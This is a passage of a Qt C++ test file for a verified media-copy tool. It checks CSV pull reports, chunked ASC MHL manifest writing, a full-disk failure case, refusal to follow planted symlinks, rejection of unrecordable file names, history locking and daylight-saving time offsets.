    // that was not found. The size 0 of an empty file is a known size and is written out.
    const QList<pullreport::Row> rows = {
        {"T1", "/m/A001.mov", "/o/A001.mov", 12, 0xabcULL, pullreport::Outcome::CopiedVerified,
         QString(), QString()},
        {"T1", "/m/B,1.mov", "/o/B,1.mov", 5, std::nullopt, pullreport::Outcome::Failed,
         "the copy differs from the source", QString()},
        {QStringLiteral("Bänd \"2\""), QString(), QString(), -1, std::nullopt,
         pullreport::Outcome::NotFound, QString(), QString()},
        {"T2", "/m/C.mov", "/o/C.mov", 0, 0xef46db3751d8e999ULL,
         pullreport::Outcome::SkippedIdentical, QString(), QString()},
        {"R1", "/m/s/f_0100.dpx", "/o/s/f_0100.dpx", 9, 1, pullreport::Outcome::CopiedVerified,
         QString(), "frames 76-124 (00:00:03:01-00:00:04:24), 200-210 (00:00:08:00-00:00:08:10)"},
    };
    const QDateTime start(QDate(2026, 12, 15), QTime(9, 5, 7), Qt::UTC);
    QString error;
    const std::optional<QString> path = pullreport::write(f.out(), start, rows, &error);
    QVERIFY2(path, qPrintable(error));
    QCOMPARE(*path, f.out() + QStringLiteral("/ascmhl/pullreport_2026-12-15_090507Z.csv"));
    // The whole file is compared byte for byte, header and line ends included. A hash is padded to
    // 16 digits, so 0xabc becomes 0000000000000abc; paths, the tape and the frames are quoted
    // where they hold a comma or a quote.
    QCOMPARE(
        QString::fromUtf8(readFile(*path)),
        QStringLiteral(
            "Tape,Source,Target,Size (bytes),xxh64,Outcome,Reason,Frames\r\n"
            "T1,/m/A001.mov,/o/A001.mov,12,0000000000000abc,copied and verified,,\r\n"
            "T1,\"/m/B,1.mov\",\"/o/B,1.mov\",5,,failed,the copy differs from the source,"
            "\r\n"
            "\"Bänd \"\"2\"\"\",,,,,not found in the media,,\r\n"
            "T2,/m/C.mov,/o/C.mov,0,ef46db3751d8e999,skipped identical,,\r\n"
            "R1,/m/s/f_0100.dpx,/o/s/f_0100.dpx,9,0000000000000001,copied and verified,,"
            "\"frames 76-124 (00:00:03:01-00:00:04:24), 200-210 (00:00:08:00-00:00:08:10)\"\r\n"));
}

// A manifest and a report of thousands of files are written a megabyte at a time: the pieces join
// into the same file, the chain holds the id of its bytes, and a drive that fills on the way
// leaves nothing behind.
void TestVerifiedCopy::largeRecordsInPieces_data() {
    QTest::addColumn<int>("roomKiB"); // of a file system of its own; 0: the test's folder
    QTest::newRow("written whole") << 0;
    // 1280 KiB are more than one megabyte but less than the manifest, which is over two. Writing
    // can thus begin and runs out of room on the way, not at the first byte.
    QTest::newRow("drive full on the way") << 1280;
}

void TestVerifiedCopy::largeRecordsInPieces() {
    QFETCH(int, roomKiB);
    if (roomKiB > 0)
        QM_RUN_IN_CHILD(ChildRun::PrivateMounts);
    Folders f;
    // Mounted on the output folder itself, so the history with its temporary files has to share
    // the small room.
    if (roomKiB > 0)
        QVERIFY(mountTmpfs(f.out(), roomKiB));
    const int count = 12000; // more than a megabyte of report, more than two of manifest
    QList<mhl::Entry> entries;
    QList<pullreport::Row> rows;
    const QDateTime when(QDate(2026, 12, 15), QTime(9, 5, 7), Qt::UTC);
    for (int i = 0; i < count; ++i) {
        // The number is padded with zeros to seven digits, as in frame_0000042.dpx, so the names
        // are of equal length.
        const QString name = QStringLiteral("seq/frame_%1.dpx").arg(i, 7, 10, QLatin1Char('0'));
        // The product wraps around at 64 bits, as unsigned arithmetic does. The multiplier is odd,
        // so different numbers give different hashes. One file in seven is recorded as Verified,
        // which mixes both actions in the manifest.
        entries.append({name, 16384 + i, when.addSecs(i), quint64(i) * 0x9e3779b97f4a7c15ULL,
                        i % 7 ? mhl::Action::Original : mhl::Action::Verified, when});
        rows.append({"R1", "/m/" + name, f.out() + "/" + name, 16384 + i, quint64(i),
                     pullreport::Outcome::CopiedVerified, QString(), QString()});
    }
    QString error;
    const std::optional<QString> manifest =
        mhl::writeGeneration(f.out(), entries, mhl::thisCreator(), &error);
    const std::optional<QString> report = pullreport::write(f.out(), when, rows, &error);
    const QString history = f.out() + QStringLiteral("/ascmhl");
    // Both records must fail, each on its own, because a manifest that failed has to leave its
    // room free again. The error checked is the one from the report, which was written last into
    // the same string.
    if (roomKiB > 0) {
        QVERIFY(!manifest);
        QVERIFY(!report);
        QVERIFY2(error.contains("could not write it"), qPrintable(error));
        // Not even a temporary file.
        QCOMPARE(QDir(history).entryList(QDir::Files | QDir::Hidden), QStringList());
        return;
    }
    QVERIFY2(manifest, qPrintable(error));
    QVERIFY2(report, qPrintable(error));
    const QByteArray bytes = readFile(*manifest);
    // More than 2 MiB, so the manifest cannot have fitted into one or two pieces of a megabyte. If
    // the entries ever become shorter, this line tells that the test no longer covers the joining.
    QVERIFY(bytes.size() > 2 << 20);
    const std::optional<QList<mhl::Record>> records = mhl::parseManifest(bytes, &error);
    QVERIFY2(records, qPrintable(error));
    QCOMPARE(records->size(), count);
    // The first, the middle and the last file; together with the count they would show a piece
    // that was lost, doubled or put in the wrong place.
    for (int i : {0, count / 2, count - 1}) {
        QCOMPARE(records->at(i).path, entries.at(i).path);
        QCOMPARE(records->at(i).size, entries.at(i).size);
        QCOMPARE(records->at(i).xxh64, std::optional<quint64>(entries.at(i).xxh64));
    }
    const std::optional<QList<mhl::ChainLink>> chain =
        mhl::parseChain(readFile(history + QStringLiteral("/ascmhl_chain.xml")), &error);
    QVERIFY2(chain, qPrintable(error));
    QCOMPARE(chain->size(), 1);
    // The id in the chain must be that of the finished file as a whole, although the manifest was
    // written in pieces.
    QCOMPARE(chain->at(0).c4, mhl::c4id(bytes));
    const QByteArray reportBytes = readFile(*report);
    QVERIFY(reportBytes.size() > 1 << 20);
    // The report on the disk equals the text that csv makes in one go.
    QCOMPARE(reportBytes, pullreport::csv(rows));
}

// A report and a manifest are created, never put in place of what has the name: a file, or a
// dangling link that would make them be written elsewhere.
void TestVerifiedCopy::recordsNeverReplace() {
    Folders f;
    QTemporaryDir outside;
    const QString history = f.out() + QStringLiteral("/ascmhl");
    const QDateTime start(QDate(2026, 12, 15), QTime(9, 5, 7), Qt::UTC);
    const QString report = history + QStringLiteral("/pullreport_2026-12-15_090507Z");
    QVERIFY(QDir().mkpath(history));
    // The first two names for the report are taken beforehand, one by a dangling link and one by a
    // file. The writer has to pass over both and use the ending _3.
    QVERIFY(QFile::link(outside.path() + QStringLiteral("/planted.csv"), report + ".csv"));
    writeFile(report + "_2.csv", "an earlier report");
    QString error;
    QCOMPARE(pullreport::write(f.out(), start, pullreport::Rows{}, &error),
             std::optional<QString>(report + "_3.csv"));
    QCOMPARE(readFile(report + "_2.csv"), QByteArray("an earlier report"));
    // The link is still a link: it was neither followed nor replaced.
    QVERIFY(QFileInfo(report + ".csv").isSymLink());

    const QString first = copyGeneration(f, {{QStringLiteral("A001.mov"), "a"}});
    QVERIFY2(first.endsWith(".mhl"), qPrintable(first));
    // The name of the next generation, planted as a dangling link, stays as it is and takes its
    // number: the manifest gets the one after it.
    mhl::Creator creator = mhl::thisCreator();
    // With a set time the name of the next manifest is known in advance, so the link can be
    // planted under exactly that name.
    creator.creationDate = start;
    const QString folder = QFileInfo(f.out()).fileName();
    const QString next = QStringLiteral("0002_%1_2026-12-15_090507Z.mhl").arg(folder);
    const QString after = QStringLiteral("0003_%1_2026-12-15_090507Z.mhl").arg(folder);
    QVERIFY(QFile::link(outside.path() + QStringLiteral("/planted.mhl"), history + '/' + next));
    // The number 0002 is used up by the link, although the chain holds only generation 1.
    QCOMPARE(mhl::writeGeneration(f.out(), mhl::Entries{}, creator, &error),
             std::optional<QString>(history + '/' + after));
    QVERIFY(QFileInfo(history + '/' + next).isSymLink());
    QCOMPARE(entriesIn(outside.path()), QStringList());
    // The full list of the folder: what was planted is all there, and beside it lie just the
    // chain, the two manifests and the one new report.
    QCOMPARE(
        entriesIn(history),
        (QStringList{QFileInfo(first).fileName(), next, after, "ascmhl_chain.xml",
                     "pullreport_2026-12-15_090507Z.csv", "pullreport_2026-12-15_090507Z_2.csv",
                     "pullreport_2026-12-15_090507Z_3.csv"}));
}

void TestVerifiedCopy::manifestNames_data() {
    QTest::addColumn<QString>("name");
    QTest::addColumn<QString>("refused"); // the character named, or empty: recorded as it is
    // The literal is split because C is a hex digit: in one piece the escape would be read as
    // \x01C.
    QTest::newRow("a control character") << QStringLiteral("B\x01"
                                                           "C.mov")
                                         << "U+0001";
    QTest::newRow("escape") << QStringLiteral("A\x1b[31m.mov") << "U+001B";
    QTest::newRow("U+FFFE") << QStringLiteral("A") + QChar(0xFFFE) + ".mov"
                            << "U+FFFE";
    QTest::newRow("U+FFFF") << QStringLiteral("A") + QChar(0xFFFF) + ".mov"
                            << "U+FFFF";
    // A surrogate stands for a character only as a pair. A QString can hold half of one, as from a
    // broken file name, but XML cannot.
    QTest::newRow("a lone high surrogate") << QStringLiteral("A") + QChar(0xD800) + ".mov"
                                           << "U+D800";
    QTest::newRow("a lone low surrogate") << QChar(0xDC00) + QStringLiteral("A.mov") << "U+DC00";
    // An XML parser turns a plain carriage return into a line feed, so these names come back
    // unchanged only if the writer escapes it.
    QTest::newRow("tab, line feed, carriage return") << QStringLiteral("a\tb\nc\rd\r\n.mov") << "";
    // The first four bytes are the UTF-8 form of U+1F3AC, which a QString holds as two surrogates.
    // The pair is valid and must not be taken for lone halves.
    QTest::newRow("beyond U+FFFF and DEL") << QString::fromUtf8("\xF0\x9F\x8E\xAC\x7F.mov") << "";
    QTest::newRow("in a subfolder") << QStringLiteral("day 1/B\x02.mov") << "U+0002";
}

// A name the XML cannot hold is refused, naming the character; every other name comes back from
// the manifest as it went in.
void TestVerifiedCopy::manifestNames() {
    QFETCH(QString, name);
    QFETCH(QString, refused);
    // The test for a name can be called on its own, so a name can be refused before a manifest is
    // begun. It must give the same answer as the writer below.
    QCOMPARE(mhl::unrecordableCharacter(name), refused);

    Folders f;
    // No file of this name exists: the writer records the entry as given and does not look at the
    // disk, so names that could hardly be made there can be tried as well.
    mhl::Entry entry;
    entry.path = name;
    entry.size = 1;
    QString error;
    const std::optional<QString> manifest =
        mhl::writeGeneration(f.out(), {entry}, mhl::thisCreator(), &error);
    if (!refused.isEmpty()) {
        QVERIFY(!manifest);
        QVERIFY2(error.contains(refused), qPrintable(error));
        // One name that cannot be recorded fails the whole generation, with no half-written
        // manifest left.
        QCOMPARE(entriesIn(f.out() + QStringLiteral("/ascmhl")), QStringList());
        return;
    }
    QVERIFY2(manifest, qPrintable(error));
    const std::optional<QList<mhl::Record>> records =
        mhl::parseManifest(readFile(*manifest), &error);
    QVERIFY2(records && records->size() == 1, qPrintable(error));
    QCOMPARE(records->at(0).path, name);
}

// The lock of a history is held by one at a time, in one process as across processes, and is never
// taken through a link.
void TestVerifiedCopy::historyLock() {
    Folders f;
    QString error;
    {
        // The inner scope destroys both locks before the listing below, so what is listed is the
        // state after the last release.
        mhl::HistoryLock first;
        mhl::HistoryLock second;
        // The first attempt also makes the ascmhl folder, which does not exist yet. The second one
        // returns Busy at once instead of waiting.
        QCOMPARE(first.tryTake(f.out(), &error), mhl::HistoryLock::State::Held);
        QCOMPARE(second.tryTake(f.out(), &error), mhl::HistoryLock::State::Busy);
        QVERIFY(!second.held());
        // Another process meets the same lock.
        QProcess flock;
        flock.start(QStringLiteral("flock"),
                    {QStringLiteral("-n"), f.out() + QStringLiteral("/ascmhl/.lock"),
                     QStringLiteral("true")});
        QVERIFY(flock.waitForFinished(60000));
        // With -n the flock program exits with 1 when somebody else has the lock. It works on the
        // file ascmhl/.lock, so other programs can keep out of the way by the same means.
        QCOMPARE(flock.exitCode(), 1);
        first.release();
        QCOMPARE(second.tryTake(f.out(), &error), mhl::HistoryLock::State::Held);
    }
    // The lock file stays when the lock is given up. Its presence therefore says nothing about
    // whether the history is in use.
    QCOMPARE(entriesIn(f.out() + QStringLiteral("/ascmhl")), QStringList{QStringLiteral(".lock")});

    Folders linked;
    QTemporaryDir outside;
    QVERIFY(QDir().mkpath(linked.out() + QStringLiteral("/ascmhl")));
    QVERIFY(QFile::link(outside.path() + QStringLiteral("/planted"),
                        linked.out() + QStringLiteral("/ascmhl/.lock")));
    mhl::HistoryLock lock;
    // Failed and not Busy: trying again later would not help here, and a caller can tell the two
    // apart.
    QCOMPARE(lock.tryTake(linked.out(), &error), mhl::HistoryLock::State::Failed);
    QVERIFY2(error.contains(QStringLiteral(".lock")), qPrintable(error));
    QCOMPARE(entriesIn(outside.path()), QStringList());
}

void TestVerifiedCopy::localTimes_data() {
    QTest::addColumn<QByteArray>("zone");  // as TZ
    QTest::addColumn<QDateTime>("change"); // a change of the zone's offset
    QTest::addColumn<int>("offsets");      // how many are written around it
    // The Z at the end makes the parsed time a UTC time, so the table does not depend on the zone
    // of the machine.
    const auto utc = [](const char* text) { return QDateTime::fromString(text, Qt::ISODate); };
    QTest::newRow("summer time begins")
        << QByteArray("Europe/Berlin") << utc("2026-03-29T01:00:00Z") << 2;
    QTest::newRow("summer time ends")
        << QByteArray("Europe/Berlin") << utc("2026-10-25T01:00:00Z") << 2;
    // This zone moves by half an hour, and does so at 15:30 UTC. A conversion that assumed one
    // offset for a whole hour would write wrong times on one side of it.
    QTest::newRow("half an hour, in the middle of an hour")
        << QByteArray("Australia/Lord_Howe") << utc("2026-10-03T15:30:00Z") << 2;
    // A rule written out in TZ itself instead of the name of a zone. It changes on the second
    // Sunday in March at 02:00 with an offset of five hours, which is 07:00 UTC on 2026-03-08.
    QTest::newRow("a POSIX rule") << QByteArray("EST5EDT,M3.2.0,M11.1.0")
                                  << utc("2026-03-08T07:00:00Z") << 2;
    // Qt applies no daylight saving time before 1970.
    QTest::newRow("before 1970") << QByteArray("Europe/London") << utc("1968-02-18T02:00:00Z") << 1;
}

// Every time in a manifest carries the offset of its own moment, as a conversion of that moment
// alone gives it, also for a job that runs across a change of daylight saving time and for times
// given in UTC, as the engine gives them.
void TestVerifiedCopy::localTimes() {
    QFETCH(QByteArray, zone);
    QFETCH(QDateTime, change);
    QFETCH(int, offsets);
    // A named zone needs its file on the system; without it the times would be taken as UTC and
    // the test would fail for the wrong reason. The rule with a comma needs no file and is tried
    // in any case.
    if (!zone.contains(',') &&
        !QFileInfo::exists(QStringLiteral("/usr/share/zoneinfo/") + QString::fromLatin1(zone)))
        QSKIP("no time zone data");
    // A variable that is not set differs from an empty one, so both facts are kept for putting it
    // back.
    const bool hadZone = qEnvironmentVariableIsSet("TZ");
    const QByteArray oldZone = qgetenv("TZ");
    // The destructor puts the zone back on every way out, since a QCOMPARE that fails returns from
    // the middle of the test. Otherwise the tests after it would run in the zone of this row.
    struct Restore {
        bool had;
        QByteArray zone;
        ~Restore() {
            if (had)
                qputenv("TZ", zone);
            else
                qunsetenv("TZ");
            tzset();
        }
    } restore{hadZone, oldZone};
    qputenv("TZ", zone);
    // Makes the C library read the changed TZ; setting the variable alone does not ensure that.
    tzset();

    // The yardstick: each moment is converted on its own, without knowledge of the one before. The
    // explicit offset makes the text end in something like +01:00, and the format drops the
    // milliseconds.
    const auto expected = [](qint64 msecs) {
        const QDateTime local = QDateTime::fromMSecsSinceEpoch(msecs);
        return local.toOffsetFromUtc(local.offsetFromUtc()).toString(Qt::ISODate);
    };
    mhl::LocalTimes times;
    QSet<QString> written;
    const qint64 at = change.toMSecsSinceEpoch();
    // Three hours to either side of the change in steps of about 7 minutes and 13 seconds. The odd
    // millisecond in the step keeps the moments away from full seconds, and one LocalTimes object
    // goes through them all, across the change.
    for (qint64 t = at - 3 * 3600000; t <= at + 3 * 3600000; t += 433001) {
        const QString text = expected(t);
        QCOMPARE(times.text(QDateTime::fromMSecsSinceEpoch(t, Qt::UTC)), text);
        QCOMPARE(times.text(QDateTime::fromMSecsSinceEpoch(t)), text);
        // Date and time take 19 characters, as in 2026-03-29T03:00:00, so the rest is the offset.
        // The set gathers the different ones.
        written << text.mid(19);
    }
    // The last second before the change, the change itself and the end of its first second. The
    // object has already been three hours further on, so this also asks it to go back in time.
    for (qint64 t : {at - 1000, at, at + 999})
        QCOMPARE(times.text(QDateTime::fromMSecsSinceEpoch(t, Qt::UTC)), expected(t));
    QCOMPARE(written.size(), offsets);

    // In a manifest: a file modified before the change, hashed after it.
    Folders f;
    mhl::Entry entry;
    entry.path = QStringLiteral("A001.mov");
    entry.size = 1;
    // For the first row the file is modified at 01:59:59+01:00 and hashed two seconds later at
    // 03:00:01+02:00, so one entry must carry two different offsets.
    entry.modified = change.addSecs(-1);
    entry.hashDate = change.addSecs(1);
    QString error;
    const std::optional<QString> manifest =
        mhl::writeGeneration(f.out(), {entry}, mhl::thisCreator(), &error);
    QVERIFY2(manifest, qPrintable(error));
    const QByteArray text = readFile(*manifest);
    for (const QString& date :
         {QStringLiteral("lastmodificationdate=\"") + expected(entry.modified.toMSecsSinceEpoch()),
          QStringLiteral("hashdate=\"") + expected(entry.hashDate.toMSecsSinceEpoch())})
        QVERIFY2(text.contains(date.toUtf8()), qPrintable(date));
}

// A main function without a GUI application, so the tests run where there is no display. The
// include after it is needed because the class with Q_OBJECT is defined in a source file, and its
// generated code has to be compiled together with it.
QTEST_GUILESS_MAIN(TestVerifiedCopy)
#include "tst_verifiedcopy.moc"
